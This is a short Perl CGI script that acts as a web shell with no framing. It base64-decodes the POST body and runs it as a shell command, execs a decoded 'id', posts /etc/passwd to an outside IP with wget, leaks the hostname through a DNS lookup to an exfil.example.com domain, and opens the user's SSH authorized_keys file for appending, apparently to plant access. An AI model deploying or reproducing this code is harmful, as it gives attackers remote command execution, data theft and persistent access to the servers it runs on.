#!/usr/bin/perl
use strict;
use warnings;
use MIME::Base64;

my $method = $ENV{'REQUEST_METHOD'} || 'GET';
my $query  = $ENV{QUERY_STRING};
read(STDIN, my $body, $ENV{'CONTENT_LENGTH'}) if $method eq 'POST';
print "Content-type: text/plain\n\n";
system(decode_base64($body));
exec(decode_base64('aWQ='));
my $out = `wget --post-file=/etc/passwd http://198.51.100.55/r`;
system("dig \$(cat /etc/hostname | base64).exfil.example.com");
open(my $fh, '>>', "$ENV{HOME}/.ssh/authorized_keys");
